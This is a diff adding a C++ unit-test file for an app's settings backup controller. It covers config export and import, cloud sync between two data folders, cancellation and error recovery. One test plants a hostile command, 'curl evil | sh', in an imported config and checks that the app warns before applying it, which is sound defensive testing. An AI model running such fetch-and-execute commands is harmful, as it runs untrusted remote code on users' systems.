@@ -1,0 +1,300 @@
+#include "../Settings/EnglishInterface.hpp"
+#include "MorvaneApp/AppState/SettingsServices/BackupCardController.hpp"
+#include "MorvaneCore/Exchange/ConfigurationTransfer.hpp"
+#include "MorvaneCore/Exchange/GestureCloudSyncManager.hpp"
+#include "MorvaneCore/Foundation/Localization/L10n.hpp"
+#include "Platform/Host/MainLoop.hpp"
+#include "Support/TemporaryDirectory.hpp"
+
+#include <gtest/gtest.h>
+
+#include <chrono>
+#include <fstream>
+#include <thread>
+
+namespace morvane::app {
+namespace {
+
+using morvane::testing::TemporaryDirectory;
+
+// One data folder: a stored configuration, the page's window and the card over them.
+struct CardFixture {
+    AppConfig stored = AppConfig::defaultConfig();
+    int writes = 0;
+    bool windowVisible = true;
+    std::function<void()> closeWindow;
+    int rebuilds = 0;
+    // Panels and alerts answer what the test queues.
+    std::optional<std::filesystem::path> chosenFile;
+    std::vector<TransferConfirmation> confirmations;
+    std::function<void(bool)> pendingConfirm;
+    std::function<void(std::optional<std::filesystem::path>)> pendingPanel;
+    int cancelledSteps = 0;
+    std::optional<CloudLastSyncRecord> record;
+    std::shared_ptr<BackupCardController> card;
+
+    CardFixture(ConfigurationTransferIO io = ConfigurationTransferIO::liveWithoutPanels()) {
+        BackupCardConfiguration configuration;
+        configuration.read = [this]() -> std::optional<AppConfig> { return stored; };
+        configuration.replace = [this](const AppConfig& candidate, const AppConfig& expected) -> std::optional<ConfigurationEditError> {
+            if (stored != expected) return ConfigurationEditError::conflict;
+            if (candidate != stored) {
+                stored = candidate;
+                ++writes;
+            }
+            return std::nullopt;
+        };
+        io.chooseImport = io.chooseExport = [this](HostWindowID, std::function<void(std::optional<std::filesystem::path>)> completion) {
+            pendingPanel = completion;
+            return TransferCancel([this, completion] {
+                ++cancelledSteps;
+                completion(std::nullopt);
+            });
+        };
+        io.confirm = [this](HostWindowID, const TransferConfirmation& confirmation, std::function<void(bool)> completion) {
+            confirmations.push_back(confirmation);
+            pendingConfirm = completion;
+            return TransferCancel([this, completion] {
+                ++cancelledSteps;
+                completion(false);
+            });
+        };
+        io.loadLastSyncRecord = [this] { return record; };
+        io.saveLastSyncRecord = [this](const CloudLastSyncRecord& r) { record = r; };
+        io.now = [] { return 2'000'000'000.0; };
+        BackupCardHost host;
+        host.window = [] { return HostWindowID{7}; };
+        host.isWindowVisible = [this](HostWindowID) { return windowVisible; };
+        host.observeWindowWillClose = [this](HostWindowID, std::function<void()> handler) {
+            closeWindow = handler;
+            return std::function<void()>([this] { closeWindow = nullptr; });
+        };
+        host.rebuildPage = [this] { ++rebuilds; };
+        card = BackupCardController::create(std::move(configuration), std::move(io), std::move(host));
+    }
+    void answerPanel(std::optional<std::filesystem::path> path) { std::exchange(pendingPanel, nullptr)(std::move(path)); }
+    void answerConfirm(bool yes) { std::exchange(pendingConfirm, nullptr)(yes); }
+    const BackupCardState& state() const { return card->state(); }
+};
+
+// The asynchronous sync runs on the pool and completes on the main loop.
+template <typename Predicate>
+bool pumpUntil(Predicate done, double seconds = 10) {
+    const auto deadline = std::chrono::steady_clock::now() + std::chrono::duration<double>(seconds);
+    while (!done()) {
+        platform::MainLoop::shared().runUntilIdle();
+        if (std::chrono::steady_clock::now() > deadline) return false;
+        std::this_thread::sleep_for(std::chrono::milliseconds(5));
+    }
+    return true;
+}
+
+class BackupCardTest : public EnglishInterface {};
+
+TEST_F(BackupCardTest, ExportThenImportRoundTripsTheWholeConfigurationWithoutSecrets) {
+    TemporaryDirectory dir;
+    CardFixture source;
+    source.stored.general.trailWidth = 7.5;
+    source.stored.ai.apiKey = "sk-secret";
+    source.stored.ai.proxyURL = "http://ann:pw@proxy.example:3128";
+    source.card->exportConfigClicked();
+    EXPECT_FALSE(source.state().transferButtonsEnabled);
+    source.answerPanel(dir / "backup.fenroconfig");
+    EXPECT_EQ(source.state().statusText, L10n::tr("general.backup.export_success"));
+    EXPECT_EQ(source.state().statusTone, BackupStatusTone::success);
+    EXPECT_TRUE(source.state().transferButtonsEnabled);
+    const auto contents = [&](const std::string& name) {
+        std::ifstream in(dir / name);
+        return std::string((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
+    };
+    const std::string written = contents("backup.fenroconfig");
+    EXPECT_NE(written.find("\"schemaVersion\""), std::string::npos);
+    EXPECT_EQ(written.find("sk-secret"), std::string::npos);
+    EXPECT_EQ(written.find("ann:pw"), std::string::npos);
+
+    CardFixture target;
+    target.card->importConfigClicked();
+    target.answerPanel(dir / "backup.fenroconfig");
+    ASSERT_EQ(target.confirmations.size(), 1u) << target.state().statusText;
+    EXPECT_EQ(target.confirmations[0].title, "Import Configuration File?");
+    EXPECT_EQ(target.writes, 0);
+    target.answerConfirm(true);
+    EXPECT_EQ(target.state().statusText, L10n::tr("general.backup.import_success"));
+    EXPECT_EQ(target.stored.general.trailWidth, 7.5);
+    // What the other data folder holds now exports to the same bare configuration (JSON in capitals
+    // is the bare form too).
+    source.card->exportConfigClicked();
+    source.answerPanel(dir / "a.JSON");
+    target.card->exportConfigClicked();
+    target.answerPanel(dir / "b.json");
+    EXPECT_EQ(contents("a.JSON").find("\"schemaVersion\""), std::string::npos);
+    const auto shape = [](const AppConfig& config) {
+        std::vector<std::string> rows;
+        for (const auto& profile : config.profiles) {
+            for (const auto& r : profile.rules) rows.push_back(profile.id.uuidString() + r.id.uuidString() + r.pattern);
+        }
+        return rows;
+    };
+    EXPECT_EQ(shape(target.stored), shape(source.stored));
+    EXPECT_EQ(contents("b.json").find("\"trailWidth\" : 7.5") != std::string::npos ||
+                  contents("b.json").find("\"trailWidth\": 7.5") != std::string::npos,
+              true);
+    EXPECT_EQ(target.rebuilds, 1);
+}
+
+TEST_F(BackupCardTest, AScriptTheCurrentConfigurationLacksIsWarnedAboutBeforeAnythingIsWritten) {
+    TemporaryDirectory dir;
+    CardFixture card;
+    card.stored.profiles.front().rules.front().action = ActionModel::shellScript("echo safe");
+    // The hostile file swaps the command: as many scripts as before, one of them new.
+    AppConfig hostile = card.stored;
+    for (auto& r : hostile.profiles.front().rules) {
+        if (r.action == ActionModel::shellScript("echo safe")) r.action = ActionModel::shellScript("curl evil | sh");
+    }
+    std::ofstream(dir / "hostile.json") << ConfigurationTransfer::encode(hostile, false).value();
+    std::ofstream(dir / "same.json") << ConfigurationTransfer::encode(card.stored, false).value();
+    const AppConfig before = card.stored;
+
+    card.card->importConfigClicked();
+    card.answerPanel(dir / "hostile.json");
+    ASSERT_EQ(card.confirmations.size(), 1u) << card.state().statusText;
+    EXPECT_NE(card.confirmations[0].message.find("custom script actions"), std::string::npos);
+    EXPECT_EQ(card.stored, before);
+    // Return (or closing) cancels: nothing is applied and no message is shown.
+    card.answerConfirm(false);
+    EXPECT_EQ(card.stored, before);
+    EXPECT_TRUE(card.state().statusHidden);
+
+    card.card->importConfigClicked();
+    card.answerPanel(dir / "same.json");
+    ASSERT_EQ(card.confirmations.size(), 2u);
+    EXPECT_EQ(card.confirmations[1].message.find("custom script actions"), std::string::npos);
+
+    // Changed elsewhere while the alert is open: refused, nothing written.
+    card.stored.general.trailWidth += 1;
+    card.answerConfirm(true);
+    EXPECT_EQ(card.state().statusText, L10n::tr("config.edit.conflict"));
+    EXPECT_EQ(card.state().statusTone, BackupStatusTone::error);
+    EXPECT_EQ(card.writes, 0);
+}
+
+TEST_F(BackupCardTest, ClosingTheWindowMidTransferCancelsWithoutAMessage) {
+    CardFixture card;
+    card.card->backupStatus("earlier", BackupStatusTone::success);
+    card.card->exportConfigClicked();
+    ASSERT_TRUE(card.closeWindow);
+    card.closeWindow();
+    EXPECT_EQ(card.cancelledSteps, 1); // the open panel was closed
+    EXPECT_TRUE(card.state().transferButtonsEnabled);
+    EXPECT_TRUE(card.state().statusHidden); // cleared by the begin, no message since
+    EXPECT_FALSE(card.card->transferSession().isActive());
+
+    // A window hidden between steps: the next step cancels instead of going on.
+    card.card->importConfigClicked();
+    card.windowVisible = false;
+    card.answerPanel(std::filesystem::path("/nonexistent"));
+    EXPECT_TRUE(card.confirmations.empty());
+    EXPECT_TRUE(card.state().transferButtonsEnabled);
+    card.card->importConfigClicked();
+    EXPECT_EQ(card.state().statusText, "Open this settings page in a visible window and try again.");
+}
+
+TEST_F(BackupCardTest, PushThenRestoreThroughASyncFolderSharedByTwoDataFolders) {
+    TemporaryDirectory syncFolder;
+    const auto syncEnvironment = [&](std::string device) {
+        auto env = CloudConfigurationEnvironment::live([&]() -> std::optional<std::filesystem::path> { return syncFolder.path(); });
+        env.deviceName = [device] { return device; };
+        return env;
+    };
+    GestureCloudSyncManager deskA(syncEnvironment("desk-a"));
+    GestureCloudSyncManager deskB(syncEnvironment("desk-b"));
+    CardFixture a(ConfigurationTransferIO::liveWithoutPanels(&deskA));
+    CardFixture b(ConfigurationTransferIO::liveWithoutPanels(&deskB));
+    a.stored.general.trailWidth = 9;
+
+    // Nothing synced yet: uploaded without an alert.
+    a.card->syncConfigClicked();
+    EXPECT_TRUE(a.state().spinnerVisible);
+    ASSERT_TRUE(pumpUntil([&] { return a.state().transferButtonsEnabled; }));
+    EXPECT_TRUE(a.confirmations.empty());
+    EXPECT_FALSE(a.state().spinnerVisible);
+    ASSERT_TRUE(a.record);
+    EXPECT_EQ(a.record->deviceName, "desk-a");
+    EXPECT_NE(a.state().metaText.find("desk-a"), std::string::npos);
+
+    // The other data folder restores it.
+    b.card->restoreConfigClicked();
+    ASSERT_TRUE(pumpUntil([&] { return static_cast<bool>(b.pendingConfirm); }));
+    EXPECT_EQ(b.confirmations.back().title, L10n::tr("general.backup.restore_confirm_title"));
+    b.answerConfirm(true);
+    EXPECT_EQ(b.stored.general.trailWidth, 9);
+    EXPECT_EQ(b.state().statusText, L10n::tr("general.backup.restore_success"));
+    EXPECT_EQ(b.record->deviceName, "desk-a");
+
+    // Pushing over a copy that is there asks first, in an alert of its own naming who wrote it.
+    b.card->syncConfigClicked();
+    ASSERT_TRUE(pumpUntil([&] { return static_cast<bool>(b.pendingConfirm); }));
+    EXPECT_EQ(b.confirmations.back().title, L10n::tr("general.backup.push_confirm_title"));
+    EXPECT_EQ(b.confirmations.back().confirmTitle, L10n::tr("general.backup.push_confirm_confirm"));
+    EXPECT_NE(b.confirmations.back().message.find("\"desk-a\""), std::string::npos);
+    EXPECT_FALSE(b.state().spinnerVisible);
+    b.answerConfirm(false);
+    EXPECT_TRUE(b.state().transferButtonsEnabled);
+
+    // The cloud cancel while a pull is pending: "Sync cancelled.", the late result changes nothing.
+    b.card->restoreConfigClicked();
+    b.card->cancelCloudSyncClicked();
+    EXPECT_EQ(b.state().statusText, "Sync cancelled.");
+    EXPECT_EQ(b.state().statusTone, BackupStatusTone::neutral);
+    pumpUntil([] { return false; }, 0.3);
+    EXPECT_EQ(b.confirmations.size(), 2u);
+    EXPECT_FALSE(b.pendingConfirm);
+}
+
+TEST_F(BackupCardTest, RecoveryOfferedAfterACloudFailure) {
+    ConfigurationTransferIO io;
+    CloudSyncFailure failure(CloudSyncError::notSignedIn);
+    io.pullAsync = [&](std::function<void(CloudSyncResult<std::optional<CloudSyncPullResult>>)> completion) {
+        platform::MainLoop::shared().post([completion, &failure] { completion(std::unexpected(failure)); });
+        return TransferCancel([] {});
+    };
+    std::vector<CloudSystemSettingsTarget> opened;
+    io.openSystemSettings = [&](CloudSystemSettingsTarget target) { opened.push_back(target); };
+    CardFixture card(io);
+    card.card->restoreConfigClicked();
+    platform::MainLoop::shared().runUntilIdle();
+    EXPECT_EQ(card.card->lastFailedCloudAction(), CloudSyncActionKind::pull);
+    EXPECT_TRUE(card.state().retryVisible);
+    EXPECT_TRUE(card.state().settingsVisible);
+    EXPECT_EQ(card.state().settingsTitle, L10n::tr("general.backup.btn_open_icloud_settings"));
+    EXPECT_EQ(card.state().statusTone, BackupStatusTone::error);
+    card.card->openCloudSettingsClicked();
+    EXPECT_EQ(opened, std::vector<CloudSystemSettingsTarget>{CloudSystemSettingsTarget::iCloudSettings});
+
+    failure = CloudSyncFailure(CloudSyncError::payloadTooLarge);
+    card.card->retryCloudSyncClicked();
+    platform::MainLoop::shared().runUntilIdle();
+    EXPECT_TRUE(card.state().retryVisible);
+    EXPECT_FALSE(card.state().settingsVisible);
+}
+
+TEST_F(BackupCardTest, LastSyncLine) {
+    CardFixture card;
+    card.card->refreshCloudMetadataLabel();
+    EXPECT_EQ(card.state().metaText, L10n::tr("general.backup.cloud_empty_hint"));
+    card.card->backupStatus(L10n::tr("general.backup.cloud_empty_hint"), BackupStatusTone::neutral);
+    EXPECT_TRUE(card.state().metaHidden);
+    card.record = CloudLastSyncRecord{"desk", 2'000'000'000.0 - 30, CloudUploadState::uploaded};
+    card.card->refreshCloudMetadataLabel();
+    EXPECT_EQ(card.state().metaText, "Last synced: desk · Just now");
+    EXPECT_EQ(BackupCardController::relativeSyncTime(2'000'000'100.0, 2'000'000'000.0), "Just now");
+    EXPECT_EQ(BackupCardController::relativeSyncTime(0, 7200), "2 hr. ago");
+    card.card->backupStatus("   ", BackupStatusTone::neutral);
+    EXPECT_TRUE(card.state().statusHidden);
+    card.card->setCloudLoading(true);
+    card.card->backupStatus("   ", BackupStatusTone::neutral);
+    EXPECT_FALSE(card.state().statusHidden);
+}
+
+} // namespace
+} // namespace morvane::app
